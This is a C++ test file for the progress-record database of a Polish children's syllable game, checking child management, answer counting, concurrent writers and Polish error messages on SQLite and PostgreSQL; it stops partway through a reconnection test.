// SPDX-FileCopyrightText: 2027 Brelonka developers
// SPDX-License-Identifier: GPL-3.0-or-later

// The record on SQLite, and with BRELONKA_TEST_POSTGRES (a file holding the
// address of a server the test script started) the same on PostgreSQL.
#include "fakes/QtPrinters.h"
#include "fakes/TempFolder.h"
#include "game/LearningRecord.h"
#include "record/ProgressFigures.h"
#include "record/ProgressReport.h"
#include "record/RecordDatabase.h"
#include "record/RecordWriter.h"

#include <QCoreApplication>
#include <QFile>
#include <QRegularExpression>
#include <QSqlError>
#include <QSqlQuery>
#include <QThread>

#include <gtest/gtest.h>

#include <atomic>
#include <memory>

#ifdef Q_OS_LINUX
#include <cerrno>
#include <cstring>
#include <fcntl.h>
#include <sys/mount.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

using namespace brelonka;
using namespace brelonka::testing;

namespace {

QString postgresAddress()
{
    QFile file(qEnvironmentVariable("BRELONKA_TEST_POSTGRES"));
    if (!file.open(QIODevice::ReadOnly))
        return {};
    return QString::fromUtf8(file.readAll()).trimmed();
}

Fact wordMet(const QString &wordId, const QString &childId, const QString &word, qint64 atMs)
{
    Fact fact;
    fact.kind = Fact::Kind::WordMet;
    fact.wordId = wordId;
    fact.childId = childId;
    fact.folder = QStringLiteral("/gry/zwierzęta/Zasoby");
    fact.word = word;
    fact.picture = word + QStringLiteral(".jpg");
    fact.atMs = atMs;
    fact.utcOffsetS = 3600;
    return fact;
}

Fact factOf(Fact::Kind kind, const QString &wordId, int step, qint64 atMs)
{
    Fact fact;
    fact.kind = kind;
    fact.wordId = wordId;
    fact.step = step;
    fact.atMs = atMs;
    return fact;
}

// Plain Qt SQL beside the record's own connection, as another program would.
QSqlDatabase rawConnection(const RecordPlace &at)
{
    static std::atomic<int> n = 0;
    const QString name = QStringLiteral("test-%1").arg(++n);
    QSqlDatabase db = QSqlDatabase::addDatabase(at.isServer() ? QStringLiteral("QPSQL") : QStringLiteral("QSQLITE"), name);
    if (at.isServer()) {
        db.setHostName(at.host);
        db.setPort(at.port);
        db.setUserName(at.user);
        db.setDatabaseName(at.database);
    } else {
        db.setDatabaseName(at.file);
    }
    EXPECT_TRUE(db.open()) << db.lastError().text().toStdString();
    return db;
}

void closeRaw(QSqlDatabase &db)
{
    const QString name = db.connectionName();
    db.close();
    db = QSqlDatabase();
    QSqlDatabase::removeDatabase(name);
}

// A statement of the test's own, on a connection of its own.
void execute(const RecordPlace &at, const char *sql)
{
    QSqlDatabase db = rawConnection(at);
    {
        QSqlQuery query(db);
        EXPECT_TRUE(query.exec(QString::fromUtf8(sql))) << query.lastError().text().toStdString();
    }
    closeRaw(db);
}

int scalar(const RecordPlace &at, const QString &sql)
{
    QSqlDatabase db = rawConnection(at);
    int value = -1;
    {
        QSqlQuery query(db);
        EXPECT_TRUE(query.exec(sql) && query.next()) << query.lastError().text().toStdString();
        value = query.value(0).toInt();
    }
    closeRaw(db);
    return value;
}


// Ola, in a record made for the test; her id.
QString olaIn(const RecordPlace &at)
{
    RecordDatabase record;
    EXPECT_TRUE(record.open(at, RecordDatabase::Access::Write)) << record.error().toStdString();
    const std::optional<Child> ola = record.addChild(QStringLiteral("Ola"));
    return ola ? ola->id : QString();
}

// A writer whose messages, told on its own thread, are kept.
struct TellingWriter {
    explicit TellingWriter(const RecordPlace &at, std::chrono::milliseconds retryEvery = std::chrono::seconds(3))
        : writer(
              at,
              [this](const QString &message) {
                  const std::lock_guard lock(mutex);
                  told.append(message);
              },
              retryEvery,
              [this] {
                  const std::lock_guard lock(mutex);
                  told.append(QStringLiteral("znów zapisuje"));
              })
    {
    }
    QStringList toldSoFar()
    {
        const std::lock_guard lock(mutex);
        return told;
    }

    std::mutex mutex;
    QStringList told;
    RecordWriter writer;
};

class RecordDatabaseTest : public ::testing::TestWithParam<RecordPlace::Kind> {
protected:
    void SetUp() override
    {
        if (GetParam() == RecordPlace::Kind::File) {
            place.file = folder.file(QStringLiteral("dane/brelonka/dziennik.sqlite"));
            place.shown = place.file;
            return;
        }
        const QString address = postgresAddress();
        if (address.isEmpty())
            GTEST_SKIP() << "no PostgreSQL server: the ctest entry record_postgres starts one";
        QString error;
        ASSERT_TRUE(parseServerAddress(address, &place, &error)) << error.toStdString();
        // Each test starts from an empty database.
        execute(place, "DROP TABLE IF EXISTS answer_given, syllable_touched, wrong_place, wrong_order, hint_used, word_end, word_met, child, "
                       "schema_version CASCADE");
    }

    void run(const char *sql) const { execute(place, sql); }

    TempFolder folder;
    RecordPlace place;
};

} // namespace

TEST_P(RecordDatabaseTest, AnEmptyRecordIsMadeOnceAtTodaysVersion)
{
    {
        RecordDatabase first;
        ASSERT_TRUE(first.open(place, RecordDatabase::Access::Write)) << first.error().toStdString();
        EXPECT_TRUE(first.writable());
        EXPECT_EQ(first.schemaVersion(), RecordDatabase::kSchemaVersion);
    }
    RecordDatabase again;
    ASSERT_TRUE(again.open(place, RecordDatabase::Access::Write));
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM schema_version")), RecordDatabase::kSchemaVersion);
    EXPECT_EQ(again.children()->size(), 0);
}

TEST_P(RecordDatabaseTest, ARecordOfANewerVersionIsReadButNeverWritten)
{
    {
        RecordDatabase made;
        ASSERT_TRUE(made.open(place, RecordDatabase::Access::Write));
        ASSERT_TRUE(made.addChild(QStringLiteral("Ola")));
    }
    run("INSERT INTO schema_version (version, applied_ms) VALUES (99, 0)");
    RecordDatabase newer;
    ASSERT_TRUE(newer.open(place, RecordDatabase::Access::Write));
    EXPECT_FALSE(newer.writable());
    ASSERT_EQ(newer.children()->size(), 1);
    EXPECT_FALSE(newer.addChild(QStringLiteral("Ala")));
    EXPECT_TRUE(newer.error().contains(QStringLiteral("nowszej wersji"))) << newer.error().toStdString();
    EXPECT_FALSE(newer.append(wordMet(QStringLiteral("w1"), newer.children()->front().id, QStringLiteral("kot"), 1)));
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM child")), 1);
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_met")), 0);
}

TEST_P(RecordDatabaseTest, ChildrenAreOneByNameWhateverItsCase)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const std::optional<Child> ola = record.addChild(QStringLiteral("Łucja"));
    ASSERT_TRUE(ola);
    EXPECT_EQ(record.addChild(QStringLiteral("  łucja "))->id, ola->id);
    const std::optional<Child> staś = record.addChild(QStringLiteral("Staś"));
    ASSERT_TRUE(staś);
    EXPECT_NE(staś->colour, ola->colour);
    ASSERT_EQ(record.children()->size(), 2);

    EXPECT_FALSE(record.renameChild(staś->id, QStringLiteral("ŁUCJA")));
    EXPECT_EQ(record.error(), QStringLiteral("Jest już dziecko o imieniu „\u2068Łucja\u2069”."));
    EXPECT_FALSE(record.addChild(QStringLiteral("  ")));
    EXPECT_EQ(record.error(), QStringLiteral("Podaj imię dziecka."));
    ASSERT_TRUE(record.renameChild(staś->id, QStringLiteral("Stanisław")));
    ASSERT_TRUE(record.recolourChild(staś->id, QStringLiteral("#123456")));
    const std::optional<Child> renamed = record.childNamed(QStringLiteral("stanisław"));
    ASSERT_TRUE(renamed);
    EXPECT_EQ(renamed->id, staś->id);
    EXPECT_EQ(renamed->name, QStringLiteral("Stanisław"));
    EXPECT_EQ(renamed->colour, QStringLiteral("#123456"));
    EXPECT_FALSE(record.childNamed(QStringLiteral("Staś")));
}

TEST_P(RecordDatabaseTest, ChildrenAndTheirRowsComeInThePolishAlphabetsOrder)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    qint64 at = 0;
    for (const char *name : {"Zosia", "Łucja", "Ola", "Ćwiek", "Celina"}) {
        const QString id = record.addChild(QString::fromUtf8(name))->id;
        ASSERT_TRUE(record.append(wordMet(id + QStringLiteral("-w"), id, QStringLiteral("kot"), ++at)));
    }
    QStringList names;
    const std::optional<QList<Child>> children = record.children();
    for (const Child &child : *children)
        names.append(child.name);
    const QStringList polish{QStringLiteral("Celina"), QStringLiteral("Ćwiek"), QStringLiteral("Łucja"),
                             QStringLiteral("Ola"), QStringLiteral("Zosia")};
    EXPECT_EQ(names, polish);
    QStringList rows;
    const std::optional<QList<WordProgress>> progress = record.progress();
    for (const WordProgress &row : *progress)
        rows.append(row.child);
    EXPECT_EQ(rows, polish);
}

TEST_P(RecordDatabaseTest, EachWordMetIsARowWhoseCountsAreCountedFromItsFacts)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString ola = record.addChild(QStringLiteral("Ola"))->id;
    const QString ala = record.addChild(QStringLiteral("Ala"))->id;
    const QString buty = QStringLiteral("word-buty");
    ASSERT_TRUE(record.append(wordMet(buty, ola, QStringLiteral("buty"), 10'000)));
    Fact wrong = factOf(Fact::Kind::WrongPlace, buty, 1, 11'000);
    wrong.syllable = QStringLiteral("bu");
    wrong.place = 2;
    ASSERT_TRUE(record.append(wrong));
    ASSERT_TRUE(record.append(factOf(Fact::Kind::WrongOrder, buty, 2, 11'000)));
    ASSERT_TRUE(record.append(factOf(Fact::Kind::WrongOrder, buty, 3, 12'000)));
    Fact hint = factOf(Fact::Kind::HintUsed, buty, 4, 13'000);
    hint.hint = Hint::SpokenSyllables;
    ASSERT_TRUE(record.append(hint));
    Fact solved = factOf(Fact::Kind::WordEnded, buty, 5, 25'500);
    solved.outcome = WordOutcome::Solved;
    ASSERT_TRUE(record.append(solved));
    // A word ends once; a fact is written once.
    Fact again = solved;
    again.step = 6;
    EXPECT_FALSE(record.append(again));
    EXPECT_FALSE(record.append(factOf(Fact::Kind::WrongOrder, buty, 2, 11'000)));
    // Met, and then the game was killed: no end.
    ASSERT_TRUE(record.append(wordMet(QStringLiteral("word-koza"), ola, QStringLiteral("koza"), 30'000)));
    ASSERT_TRUE(record.append(wordMet(QStringLiteral("word-lody"), ala, QStringLiteral("lody"), 5'000)));

    const std::optional<QList<WordProgress>> rows = record.progress(QStringLiteral("OLA"));
    ASSERT_TRUE(rows);
    ASSERT_EQ(rows->size(), 2);
    const WordProgress &first = rows->at(0);
    EXPECT_EQ(first.child, QStringLiteral("Ola"));
    EXPECT_EQ(first.word, QStringLiteral("buty"));
    EXPECT_EQ(first.folder, QStringLiteral("/gry/zwierzęta/Zasoby"));
    EXPECT_EQ(first.outcome, WordOutcome::Solved);
    EXPECT_EQ(first.wrongOrders, 2);
    EXPECT_EQ(first.wrongPlaces, 1);
    EXPECT_EQ(first.hints, 1);
    EXPECT_EQ(first.endMs, 25'500);
    EXPECT_EQ(rows->at(1).word, QStringLiteral("koza"));
    EXPECT_EQ(rows->at(1).outcome, WordOutcome::Unfinished);
    EXPECT_FALSE(rows->at(1).endMs);
    EXPECT_EQ(record.progress()->size(), 3);
    EXPECT_EQ(record.progress(QStringLiteral("Ela"))->size(), 0);
}

namespace {

// The game's record written straight into the database, on a clock the test moves.
class DatabaseStore final : public FactStore, public WallClock {
public:
    explicit DatabaseStore(RecordDatabase &record)
        : m_record(record)
    {
    }
    void append(const Fact &fact) override { EXPECT_TRUE(m_record.append(fact)) << m_record.error().toStdString(); }
    void finish() override {}
    qint64 nowMs() const override { return m_now += 1000; }
    int utcOffsetS() const override { return 3600; }

private:
    RecordDatabase &m_record;
    mutable qint64 m_now = 1'800'000'000'000;
};

} // namespace

TEST_P(RecordDatabaseTest, TheWordsPastReadBackAreWeighedAsTheGameWeighedThem)
{
    RecordDatabase database;
    ASSERT_TRUE(database.open(place, RecordDatabase::Access::Write));
    DatabaseStore store(database);
    LearningRecord record(store, store, database.addChild(QStringLiteral("Ola"))->id);
    struct Case {
        const char *word;
        std::function<void()> play;
        Answer answer;
    };
    const auto solved = [&record] { record.wordEnded(WordOutcome::Solved); };
    const std::vector<Case> cases{
        {"kot", solved, Answer::FirstTry},
        {"buty", [&] { record.wrongOrder(); solved(); }, Answer::Trouble},
        {"lody", [&] { record.wrongPlace(QStringLiteral("dy"), 1); solved(); }, Answer::Trouble},
        {"koza", [&] { record.hintUsed(Hint::SpokenWord); solved(); }, Answer::Trouble},
        // The split view is the solved word's: it helped no try.
        {"mama", [&] { solved(); record.hintUsed(Hint::SplitView); }, Answer::FirstTry},
        {"lala", [&] { record.wordEnded(WordOutcome::Skipped); }, Answer::Trouble},
        {"tata", [&] { record.syllableTouched(QStringLiteral("ta"), QStringLiteral("ta")); solved(); }, Answer::FirstTry},
        {"nogi", [&] { record.syllableTouched(QStringLiteral("gi"), QStringLiteral("no")); solved(); }, Answer::Trouble},
        // The other exercises' answers: a number of syllables, a word.
        {"lato", [&] { record.answerGiven(QStringLiteral("2"), QStringLiteral("2")); solved(); }, Answer::FirstTry},
        {"rak", [&] {
             record.answerGiven(QStringLiteral("rower"), QStringLiteral("rak"));
             record.answerGiven(QStringLiteral("rak"), QStringLiteral("rak"));
             solved();
         }, Answer::Trouble},
        {"ryba", [] {}, Answer::Unfinished},
    };
    QList<Answer> live;
    QList<PastWord> livePast;
    for (const Case &c : cases) {
        record.wordMet(QStringLiteral("/gry"), QString::fromUtf8(c.word), QString::fromUtf8(c.word) + ".jpg");
        c.play();
        live.append(record.lastWord()->answer);
        livePast.append(*record.lastWord());
    }
    record.close();

    const std::optional<QList<WordProgress>> rows = database.progress(QStringLiteral("Ola"));
    ASSERT_TRUE(rows);
    ASSERT_EQ(rows->size(), static_cast<qsizetype>(cases.size()));
    // The view and the report count from the figures, the spreadsheet from
    // the CSV: each says of every word what the game said.
    const ProgressFigures figures(*rows, {}, QDate(2030, 1, 1));
    const QStringList csv = QString::fromUtf8(progressCsv(*rows)).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
    ASSERT_EQ(csv.size(), static_cast<qsizetype>(cases.size()) + 1);
    EXPECT_TRUE(csv.front().endsWith(QStringLiteral(",first_try,exercise"))) << csv.front().toStdString();
    int firstTries = 0;
    for (std::size_t i = 0; i < cases.size(); ++i) {
        const auto at = static_cast<qsizetype>(i);
        const bool firstTry = cases[i].answer == Answer::FirstTry;
        firstTries += firstTry ? 1 : 0;
        EXPECT_EQ(live.at(at), cases[i].answer) << cases[i].word << " as played";
        const PastWord past = pastWordOf(rows->at(at));
        EXPECT_EQ(past.word, QString::fromUtf8(cases[i].word));
        EXPECT_EQ(past.answer, cases[i].answer) << cases[i].word << " read back";
        // The deck that follows the child learns the same facts from either.
        if (cases[i].answer != Answer::Unfinished) {
            EXPECT_EQ(past, livePast.at(at)) << cases[i].word;
        }
        // first_try, the eleventh column: no name of these holds a comma.
        EXPECT_EQ(csv.at(at + 1).section(QLatin1Char(','), 10, 10), firstTry ? QStringLiteral("1") : QStringLiteral("0"))
            << csv.at(at + 1).toStdString();
        const auto word = std::ranges::find(figures.words(), QString::fromUtf8(cases[i].word), &WordFigures::word);
        ASSERT_NE(word, figures.words().end());
        EXPECT_EQ(word->firstTry, firstTry ? 1 : 0) << cases[i].word << " in the figures";
    }
    EXPECT_EQ(figures.all().firstTry, firstTries);
    // The syllables each word went wrong on, and the skip.
    EXPECT_EQ(pastWordOf(rows->at(2)).misplaced, QStringList{QStringLiteral("dy")});
    EXPECT_EQ(pastWordOf(rows->at(7)).misplaced, QStringList{QStringLiteral("no")});
    EXPECT_TRUE(pastWordOf(rows->at(1)).misplaced.isEmpty());
    EXPECT_TRUE(pastWordOf(rows->at(5)).skipped);
    EXPECT_FALSE(pastWordOf(rows->at(4)).skipped);
}

// The parents' guide gives the meaning the view's tooltips and the report
// give (progress_window_test and progress_pdf_test read those).
TEST(FirstTry, TheGuideSaysWhatTheViewAndTheReportCount)
{
    QFile readme(QStringLiteral(BRELONKA_SOURCE_DIR "/README.md"));
    ASSERT_TRUE(readme.open(QIODevice::ReadOnly));
    QString guide = QString::fromUtf8(readme.readAll());
    guide.replace(QRegularExpression(QStringLiteral("\\s*\n>?\\s*")), QStringLiteral(" "));
    EXPECT_TRUE(guide.contains(QString::fromUtf16(kFirstTryMeaning)));
}

TEST_P(RecordDatabaseTest, TheSyllablesOutOfPlaceAreCountedForTheirChildAloneTheMostOftenFirst)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString ola = record.addChild(QStringLiteral("Ola"))->id;
    const QString ala = record.addChild(QStringLiteral("Ala"))->id;
    int step = 0;
    const auto misplaced = [&](const QString &wordId, const char *syllable) {
        ++step;
        Fact fact = factOf(Fact::Kind::WrongPlace, wordId, step, 1'000 + step);
        fact.syllable = QString::fromUtf8(syllable);
        fact.place = 1;
        ASSERT_TRUE(record.append(fact)) << record.error().toStdString();
    };
    ASSERT_TRUE(record.append(wordMet(QStringLiteral("w1"), ola, QStringLiteral("buty"), 1'000)));
    ASSERT_TRUE(record.append(wordMet(QStringLiteral("w2"), ola, QStringLiteral("buty"), 2'000)));
    ASSERT_TRUE(record.append(wordMet(QStringLiteral("w3"), ala, QStringLiteral("buty"), 3'000)));
    misplaced(QStringLiteral("w1"), "zo");
    misplaced(QStringLiteral("w1"), "bu");
    misplaced(QStringLiteral("w2"), "bu");
    misplaced(QStringLiteral("w2"), "ła");
    misplaced(QStringLiteral("w3"), "ty");

    EXPECT_EQ(record.misplacedSyllables(QStringLiteral("ola")),
              (QList<Counted>{{QStringLiteral("bu"), 2}, {QStringLiteral("ła"), 1}, {QStringLiteral("zo"), 1}}));
    EXPECT_EQ(record.misplacedSyllables(QStringLiteral("Ala")), (QList<Counted>{{QStringLiteral("ty"), 1}}));
    EXPECT_EQ(record.misplacedSyllables(QStringLiteral("Ela")), QList<Counted>{});
}

TEST_P(RecordDatabaseTest, AWordToFindKeepsItsExerciseAndCountsTheWrongSyllablesTouched)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString ola = record.addChild(QStringLiteral("Ola"))->id;
    Fact met = wordMet(QStringLiteral("w1"), ola, QStringLiteral("buty"), 1'000);
    met.exercise = QStringLiteral("find");
    ASSERT_TRUE(record.append(met));
    int step = 0;
    for (const auto &[touched, wanted] : {std::pair{"ty", "bu"}, {"bu", "bu"}, {"bu", "ty"}, {"ty", "ty"}}) {
        Fact fact = factOf(Fact::Kind::SyllableTouched, QStringLiteral("w1"), ++step, 2'000);
        fact.syllable = QString::fromLatin1(touched);
        fact.wanted = QString::fromLatin1(wanted);
        ASSERT_TRUE(record.append(fact)) << record.error().toStdString();
    }
    ASSERT_TRUE(record.append(wordMet(QStringLiteral("w2"), ola, QStringLiteral("kot"), 5'000)));

    const std::optional<QList<WordProgress>> rows = record.progress(QStringLiteral("Ola"));
    ASSERT_TRUE(rows && rows->size() == 2);
    EXPECT_EQ(rows->at(0).exercise, QStringLiteral("find"));
    EXPECT_EQ(rows->at(0).wrongTouches, 2);
    EXPECT_EQ(rows->at(1).exercise, QStringLiteral("build"));
    EXPECT_EQ(rows->at(1).wrongTouches, 0);
    ASSERT_TRUE(record.removeChild(ola));
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM syllable_touched")), 0);
}

TEST_P(RecordDatabaseTest, AnAnswerOfTheOtherExercisesIsKeptWithTheOneWantedAndGoesWithItsChild)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString ola = record.addChild(QStringLiteral("Ola"))->id;
    Fact met = wordMet(QStringLiteral("w1"), ola, QStringLiteral("koza"), 1'000);
    met.exercise = QStringLiteral("count");
    ASSERT_TRUE(record.append(met));
    int step = 0;
    for (const auto &[given, wanted] : {std::pair{"3", "2"}, {"1", "2"}, {"2", "2"}}) {
        Fact fact = factOf(Fact::Kind::AnswerGiven, QStringLiteral("w1"), ++step, 2'000);
        fact.syllable = QString::fromLatin1(given);
        fact.wanted = QString::fromLatin1(wanted);
        ASSERT_TRUE(record.append(fact)) << record.error().toStdString();
    }
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM answer_given WHERE given = '3' AND wanted = '2'")), 1);
    const std::optional<QList<WordProgress>> rows = record.progress(QStringLiteral("Ola"));
    ASSERT_TRUE(rows && rows->size() == 1);
    EXPECT_EQ(rows->at(0).exercise, QStringLiteral("count"));
    EXPECT_EQ(rows->at(0).wrongTouches, 2);
    EXPECT_TRUE(progressCsv(*rows).endsWith(",count\r\n")) << progressCsv(*rows).toStdString();
    ASSERT_TRUE(record.removeChild(ola));
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM answer_given")), 0);
}

TEST_P(RecordDatabaseTest, RemovingAChildRemovesEveryRowOfTheirsAndNoOtherChildsRow)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString ola = record.addChild(QStringLiteral("Ola"))->id;
    const QString ala = record.addChild(QStringLiteral("Ala"))->id;
    for (const auto &[child, word] : {std::pair{ola, QStringLiteral("o1")}, std::pair{ola, QStringLiteral("o2")},
                                      std::pair{ala, QStringLiteral("a1")}}) {
        ASSERT_TRUE(record.append(wordMet(word, child, word, 1)));
        Fact wrong = factOf(Fact::Kind::WrongPlace, word, 1, 2);
        wrong.syllable = QStringLiteral("ko");
        ASSERT_TRUE(record.append(wrong));
        ASSERT_TRUE(record.append(factOf(Fact::Kind::WrongOrder, word, 2, 3)));
        ASSERT_TRUE(record.append(factOf(Fact::Kind::HintUsed, word, 3, 4)));
        ASSERT_TRUE(record.append(factOf(Fact::Kind::WordEnded, word, 4, 5)));
    }
    ASSERT_TRUE(record.removeChild(ola)) << record.error().toStdString();
    for (const char *table : {"wrong_place", "wrong_order", "hint_used", "word_end"}) {
        EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM %1").arg(QLatin1String(table))), 1) << table;
        EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM %1 WHERE word_id LIKE 'o%'").arg(QLatin1String(table))), 0)
            << table;
    }
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_met")), 1);
    ASSERT_EQ(record.children()->size(), 1);
    EXPECT_EQ(record.children()->front().name, QStringLiteral("Ala"));
}

// A child another game plays now is told as playing, until that game ends
// however it ends: closed, or killed (a process gone, a session cut off).
TEST_P(RecordDatabaseTest, AChildAnotherGamePlaysIsHeldUntilThatGameEnds)
{
    std::optional<Child> ola;
    std::optional<Child> ala;
    {
        RecordDatabase made;
        ASSERT_TRUE(made.open(place, RecordDatabase::Access::Write));
        ola = made.addChild(QStringLiteral("Ola"));
        ala = made.addChild(QStringLiteral("Ala"));
    }
    const auto opened = [this] {
        auto database = std::make_unique<RecordDatabase>();
        EXPECT_TRUE(database->open(place, RecordDatabase::Access::Write));
        return database;
    };
    auto first = opened();
    EXPECT_TRUE(first->holdChild(ola->id));
    EXPECT_FALSE(opened()->holdChild(ola->id));
    EXPECT_TRUE(opened()->holdChild(ala->id));
    first.reset();
    EXPECT_TRUE(opened()->holdChild(ola->id)) << "a game closed holds nobody";

    // Killed: a process that is gone, a server session cut off.
    if (GetParam() == RecordPlace::Kind::File) {
#ifdef Q_OS_LINUX
        const pid_t game = fork();
        ASSERT_GE(game, 0);
        if (game == 0) {
            RecordDatabase killed;
            killed.open(place, RecordDatabase::Access::Write);
            _exit(killed.holdChild(ola->id) ? 0 : 1);
        }
        int status = 0;
        ASSERT_EQ(waitpid(game, &status, 0), game);
        ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
#endif
    } else {
        auto killed = opened();
        ASSERT_TRUE(killed->holdChild(ola->id));
        run("SELECT pg_terminate_backend(pid) FROM pg_stat_activity WHERE application_name = 'brelonka' "
            "AND pid <> pg_backend_pid()");
    }
    EXPECT_TRUE(opened()->holdChild(ola->id)) << "a game killed holds nobody";
}

TEST_P(RecordDatabaseTest, TwoWritersSideBySideLoseNothing)
{
    const QString childId = olaIn(place);
    constexpr int kWords = 60;
    std::atomic<int> failures = 0;
    {
        RecordWriter first(place, [&failures](const QString &) { ++failures; });
        RecordWriter second(place, [&failures](const QString &) { ++failures; });
        for (int i = 0; i < kWords; ++i) {
            for (RecordWriter *writer : {&first, &second}) {
                const QString id = QStringLiteral("%1-%2").arg(writer == &first ? "a" : "b").arg(i);
                writer->append(wordMet(id, childId, QStringLiteral("kot"), i));
                writer->append(factOf(Fact::Kind::WrongOrder, id, 1, i));
                writer->append(factOf(Fact::Kind::WordEnded, id, 2, i));
            }
        }
        first.waitUntilWritten();
        second.waitUntilWritten();
        EXPECT_EQ(first.written() + second.written(), 2 * 3 * kWords);
    }
    EXPECT_EQ(failures, 0);
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_end")), 2 * kWords);
}

TEST_P(RecordDatabaseTest, AWriterThatCannotWriteSaysSoOnceAndTakesNoMore)
{
    {
        RecordDatabase made;
        ASSERT_TRUE(made.open(place, RecordDatabase::Access::Write));
    }
    run("INSERT INTO schema_version (version, applied_ms) VALUES (99, 0)");
    TellingWriter telling(place);
    RecordWriter &writer = telling.writer;
    for (int i = 0; i < 3; ++i)
        writer.append(wordMet(QStringLiteral("w%1").arg(i), QStringLiteral("c"), QStringLiteral("kot"), i));
    writer.waitUntilWritten();
    writer.finish();
    const QStringList told = telling.toldSoFar();
    ASSERT_EQ(told.size(), 1);
    EXPECT_TRUE(told.front().contains(QStringLiteral("nowszej wersji"))) << told.front().toStdString();
    EXPECT_EQ(writer.written(), 0);
}

TEST_P(RecordDatabaseTest, AFactTheRecordRefusesIsToldOnceAndLeftOutAndTheRestIsWritten)
{
    const QString childId = olaIn(place);
    TellingWriter telling(place);
    RecordWriter &writer = telling.writer;
    writer.append(wordMet(QStringLiteral("w1"), childId, QStringLiteral("kot"), 1));
    // Facts of a word never met: the record refuses them.
    writer.append(factOf(Fact::Kind::WrongOrder, QStringLiteral("nie-ma"), 1, 2));
    writer.append(factOf(Fact::Kind::WrongOrder, QStringLiteral("nie-ma"), 2, 3));
    writer.append(wordMet(QStringLiteral("w2"), childId, QStringLiteral("lis"), 4));
    writer.waitUntilWritten();
    writer.finish();
    const QStringList told = telling.toldSoFar();
    ASSERT_EQ(told.size(), 1);
    EXPECT_TRUE(told.front().startsWith(QStringLiteral("Nie można zapisać postępów"))) << told.front().toStdString();
    EXPECT_TRUE(told.front().endsWith(QStringLiteral("tego jednego zapisu nie będzie w dzienniku.")));
    EXPECT_EQ(writer.written(), 2);
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_met")), 2);
}

// A child removed in "Dzieci" while their game records: one clear message,
// and no fact after it is tried or told.
TEST_P(RecordDatabaseTest, AChildRemovedWhileTheirGameRecordsEndsThatGamesRecordWithOneMessage)
{
    const QString childId = olaIn(place);
    TellingWriter telling(place, std::chrono::milliseconds(50));
    RecordWriter &writer = telling.writer;
    writer.append(wordMet(QStringLiteral("w1"), childId, QStringLiteral("kot"), 1));
    writer.append(factOf(Fact::Kind::HintUsed, QStringLiteral("w1"), 1, 2));
    writer.waitUntilWritten();
    {
        RecordDatabase parents;
        ASSERT_TRUE(parents.open(place, RecordDatabase::Access::Write));
        ASSERT_TRUE(parents.removeChild(childId));
    }
    writer.append(factOf(Fact::Kind::WrongOrder, QStringLiteral("w1"), 2, 3));
    writer.append(factOf(Fact::Kind::WordEnded, QStringLiteral("w1"), 3, 4));
    writer.append(wordMet(QStringLiteral("w2"), childId, QStringLiteral("lis"), 5));
    writer.append(factOf(Fact::Kind::HintUsed, QStringLiteral("w2"), 1, 6));
    writer.waitUntilWritten();
    writer.finish();
    EXPECT_EQ(telling.toldSoFar(), QStringList{QStringLiteral("Dziecko, które teraz gra, zostało usunięte z dziennika "
                                                              "postępów.\nGra toczy się dalej, ale postępy tej gry "
                                                              "nie będą już zapisywane.")});
    EXPECT_EQ(writer.written(), 2);
    EXPECT_EQ(writer.lost(), 0);
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_met")), 0);
}

// A teacher's login that may only read: the game is told once, in Polish,
// that nothing will be written, and is not refused fact after fact.
TEST_P(RecordDatabaseTest, ALoginThatMayOnlyReadIsToldOnceInPolish)
{
    if (GetParam() != RecordPlace::Kind::Server)
        GTEST_SKIP() << "a file has no logins";
    const QString childId = olaIn(place);
    run("GRANT SELECT ON ALL TABLES IN SCHEMA public TO brelonka_odczyt");
    RecordPlace reader = place;
    reader.user = QStringLiteral("brelonka_odczyt");
    reader.shown = QStringLiteral("postgresql://brelonka_odczyt@serwer/brelonka");
    {
        RecordDatabase record;
        ASSERT_TRUE(record.open(reader, RecordDatabase::Access::Read)) << record.error().toStdString();
        EXPECT_EQ(record.children()->size(), 1);
    }
    TellingWriter telling(reader);
    RecordWriter &writer = telling.writer;
    writer.append(wordMet(QStringLiteral("w1"), childId, QStringLiteral("kot"), 1));
    writer.append(factOf(Fact::Kind::WordEnded, QStringLiteral("w1"), 1, 2));
    writer.waitUntilWritten();
    writer.finish();
    EXPECT_EQ(telling.toldSoFar(),
              QStringList{QStringLiteral("Nie można zapisać postępów (postgresql://brelonka_odczyt@serwer/brelonka): ten "
                                         "użytkownik serwera nie ma do tej bazy potrzebnych praw (odczytu albo "
                                         "zapisu); poproś administratora serwera o nie albo podaj w adresie innego "
                                         "użytkownika.\nGra toczy się dalej, ale postępy nie będą zapisywane.")});
    EXPECT_EQ(writer.written(), 0);
}

// A school's server that drops the game's connection (a restart, a network
// gone for a moment): the writer connects again and loses nothing.
TEST_P(RecordDatabaseTest, AWriterWhoseConnectionIsDroppedConnectsAgainAndLosesNothing)
{
    if (GetParam() != RecordPlace::Kind::Server)
        GTEST_SKIP() << "a file has no connection to drop";
    const QString childId = olaIn(place);
    TellingWriter telling(place, std::chrono::milliseconds(50));
    RecordWriter &writer = telling.writer;
